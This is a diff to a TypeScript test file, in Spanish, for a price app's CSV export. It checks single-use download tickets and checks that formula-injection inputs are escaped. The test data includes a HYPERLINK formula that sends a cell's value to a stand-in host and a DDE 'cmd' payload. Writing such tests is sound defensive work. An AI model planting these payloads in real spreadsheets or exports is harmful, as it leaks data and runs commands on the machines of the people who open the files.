@@ -8,6 +8,8 @@ import { capturaManual, categoriaLlamada } from '../../test/capturas.js';
 
 const FILAS = 100_000;
 
+const escapar = (texto: string) => texto.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
+
 describe('Descargar mis precios', () => {
   let t: AppDePrueba;
 
@@ -55,6 +57,95 @@ describe('Descargar mis precios', () => {
       `"Soriana, ""Centro"" Mérida",Paquete de 900,,900,gramos,32.50,27.6923,7501234567890`,
     );
     expect(respuesta.body).not.toContain('Ajena');
+  });
+
+  it('un navegador la abre con un boleto de un minuto, que no sirve para otra cosa ni a otra cuenta', async () => {
+    const token = await t.cuenta();
+    const otra = await t.cuenta();
+    const arroz = await categoriaLlamada(t, token, 'Arroz');
+    await capturaManual(t, token, {
+      categoria_id: arroz.id,
+      precio: 32.5,
+      contenido_total: 900,
+      tienda: 'Propia',
+    });
+    await capturaManual(t, otra, { categoria_id: arroz.id, precio: 1, contenido_total: 900 });
+    const boletoDe = async (quien: string, url: string) =>
+      (await t.pedir(quien, { method: 'POST', url })).json<{ boleto: string }>().boleto;
+    const abrir = (url: string) => t.app.inject({ method: 'GET', url });
+
+    const boleto = await boletoDe(token, '/price-entries/export/ticket');
+    const descarga = await abrir(`/price-entries/export.csv?boleto=${encodeURIComponent(boleto)}`);
+    expect(descarga.statusCode).toBe(200);
+    expect(descarga.headers['cache-control']).toBe('no-store');
+    expect(descarga.body).toContain(',Propia,');
+    expect(descarga.body.trimEnd().split('\r\n')).toHaveLength(2);
+
+    const lista = (
+      await t.pedir(token, { method: 'POST', url: '/shopping-lists/', payload: { nombre: 'L' } })
+    ).json<{ id: number }>().id;
+    const deLaLista = await boletoDe(token, `/shopping-lists/${lista}/events/ticket`);
+    for (const ajeno of [deLaLista, `${boleto.slice(0, -2)}xx`, 'basura']) {
+      const negada = await abrir(`/price-entries/export.csv?boleto=${encodeURIComponent(ajeno)}`);
+      expect(negada.statusCode).toBe(401);
+    }
+    // And a download ticket opens no list's changes.
+    const flujo = await abrir(
+      `/shopping-lists/${lista}/events?boleto=${encodeURIComponent(boleto)}`,
+    );
+    expect(flujo.statusCode).toBe(401);
+    expect((await abrir('/price-entries/export.csv')).statusCode).toBe(401);
+    expect(
+      (await t.app.inject({ method: 'POST', url: '/price-entries/export/ticket' })).statusCode,
+    ).toBe(401);
+  });
+
+  // What a spreadsheet would run as a formula when the file is opened, typed as a store or a name.
+  it.each([
+    [
+      '=HYPERLINK("http://x.example/?"&A1,"Ver")',
+      `"'=HYPERLINK(""http://x.example/?""&A1,""Ver"")"`,
+    ],
+    ['+1+cmd|" /C calc"!A0', `"'+1+cmd|"" /C calc""!A0"`],
+    ['-2+3', "'-2+3"],
+    ['@SUMA(1;2)', "'@SUMA(1;2)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', `"'\r=1+1"`],
+  ])('el texto %j sale como texto, no como fórmula', async (hostil, esperado) => {
+    const token = await t.cuenta();
+    const arroz = await categoriaLlamada(t, token, 'Arroz');
+    const entrada = await capturaManual(t, token, {
+      categoria_id: arroz.id,
+      precio: 20,
+      contenido_total: 500,
+      tienda: hostil,
+      marca: hostil,
+      nombre_presentacion: hostil,
+    });
+    // Forms trim what is typed, but catalogue data also comes from imports: the stored text as is.
+    const db = t.abrirBase();
+    try {
+      await db
+        .updateTable('price_entries')
+        .set({ tienda: hostil })
+        .where('id', '=', entrada.id)
+        .execute();
+      await db
+        .updateTable('productos')
+        .set({ marca: hostil, nombre_presentacion: hostil })
+        .where('id', '=', entrada.product_id)
+        .execute();
+    } finally {
+      await db.destroy();
+    }
+    const cuerpo = (await descargar(token)).body;
+    const fila = cuerpo.slice(cuerpo.indexOf('\r\n') + 2, -2);
+    // The figures are ours and stay numbers; the date is ours too.
+    expect(fila).toMatch(
+      new RegExp(
+        `^[^,]+,${[esperado, esperado, esperado].map(escapar).join(',')},500,gramos,20\\.00,25\\.0000,$`,
+      ),
+    );
   });
 
   it(`envía ${FILAS.toLocaleString('es-MX')} filas por partes, sin juntarlas antes`, async () => {
